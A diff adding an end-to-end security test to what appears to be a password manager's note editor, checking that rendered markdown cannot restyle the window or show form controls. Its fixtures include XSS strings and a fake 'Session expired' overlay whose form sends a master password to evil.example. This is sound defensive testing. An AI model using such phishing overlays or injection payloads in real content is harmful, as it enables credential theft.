@@ -10,8 +10,8 @@ import fs from 'node:fs';
 import os from 'node:os';
 import path from 'node:path';
 import {
-  available, bounded, byTestId, click, driver, env, eventually, register, screenshot, startWindow, stopWindow, type,
-  visible,
+  available, bounded, byTestId, click, driver, env, eventually, policyViolations, register, saveItem, screenshot,
+  startWindow, stopWindow, syncNow, type, visible, watchPolicyViolations,
 } from './harness.mjs';
 
 const PASSWORD = 'correct horse battery staple';
@@ -31,6 +31,54 @@ const NOTE_BODY = [
   '<script>window.__noteScriptRan = true</script>',
   '<img src="x" onerror="window.__noteScriptRan = true">',
 ].join('\n');
+
+// A note as a shared folder or an imported file could bring it (M35): a style sheet
+// and an overlay that would hide the window behind a fake "session expired" card, the
+// window's own backdrop and card classes, a form asking for the master password, and
+// the other form controls.
+const HOSTILE_NOTE = [
+  '# Notice',
+  '',
+  '<style>body { background: #fff !important } .shell { visibility: hidden }</style>',
+  '<div style="position:fixed;inset:0;z-index:2147483646;background:#101830">',
+  '<div class="modal-backdrop"><div class="modal auth-card">',
+  '<h2>Session expired</h2>',
+  '<form action="https://evil.example/"><input type="password" placeholder="Master password">',
+  '<button>Unlock</button></form>',
+  '</div></div></div>',
+  '',
+  '<select><option>one</option></select> <textarea>notes</textarea>',
+].join('\n');
+
+// Where the window's parts are and what they look like, and, on a grid over the
+// window, whether what a click would hit lies inside the rendered note.
+const windowLayout = () =>
+  driver().executeScript(`
+    const view = document.querySelector('[data-testid="markdown-view"]');
+    const parts = ['.topbar', '[data-testid="lock-button"]', '.workspace', '[data-testid="item-editor"] header'];
+    const box = (sel) => {
+      const e = document.querySelector(sel);
+      if (!e) return null;
+      const r = e.getBoundingClientRect();
+      const s = getComputedStyle(e);
+      return [sel, Math.round(r.x), Math.round(r.y), Math.round(r.width), Math.round(r.height), s.visibility,
+        s.backgroundColor];
+    };
+    const own = view ? view.getBoundingClientRect() : null;
+    const outside = [];
+    for (let x = 10; x < innerWidth; x += 60) {
+      for (let y = 10; y < innerHeight; y += 60) {
+        if (own && x >= own.left && x <= own.right && y >= own.top && y <= own.bottom) continue;
+        const hit = document.elementFromPoint(x, y);
+        if (view && view.contains(hit)) outside.push([x, y]);
+      }
+    }
+    return {
+      parts: parts.map(box),
+      body: getComputedStyle(document.body).backgroundColor,
+      html: getComputedStyle(document.documentElement).backgroundColor,
+      noteHitOutsideItself: outside,
+    };`);
 
 // A self-signed certificate made for this run (openssl is a build dependency).
 function makeCertificate() {
@@ -147,6 +195,7 @@ let ready = false;
 before(async () => {
   server = process.env.E2E_SERVER_URL ?? null;
   await startWindow();
+  await watchPolicyViolations();
 });
 
 after(async () => {
@@ -252,6 +301,27 @@ describe('the item editor', () => {
     await screenshot('editor-note-rendered');
   });
 
+  test('a note cannot restyle the window nor ask for anything', async (t) => {
+    if (!ready) return t.skip('no items');
+    await openRow('Runbook');
+    const before = await windowLayout();
+    await saveItem({ type: 'note', name: 'Session notice', notes: HOSTILE_NOTE, data: { snippet: 'false' } });
+    await syncNow();
+    await openRow('Session notice');
+    await visible('markdown-view');
+    const seen = await driver().executeScript(`
+      const view = document.querySelector('[data-testid="markdown-view"]');
+      return {
+        heading: view.querySelector('h1')?.textContent ?? null,
+        styles: view.querySelectorAll('style, [style]').length,
+        controls: view.querySelectorAll('form, input, button, select, textarea, option').length,
+        classes: [...view.querySelectorAll('[class]')].map((e) => e.getAttribute('class')),
+      };`);
+    assert.deepEqual(seen, { heading: 'Notice', styles: 0, controls: 0, classes: [] });
+    assert.deepEqual(await windowLayout(), before, 'the window around the note is unchanged');
+    await screenshot('editor-note-hostile');
+  });
+
   test('a changed login password leaves one history entry', async (t) => {
     if (!ready) return t.skip('no items');
     await openRow('GitHub');
@@ -275,6 +345,10 @@ describe('the item editor', () => {
     await eventually(async () => (await rowNames())[0] === last, `${last} first`);
     await waitForView(last);
     assert.equal(await (await visible('editor-favorite')).getAttribute('aria-pressed'), 'true');
+  });
+
+  test('the window raised no security policy violation', async () => {
+    assert.deepEqual(await policyViolations(), [], 'the watch was in place all along and saw nothing');
   });
 
   test('a second device signs in to the same account and lists the same items', async (t) => {
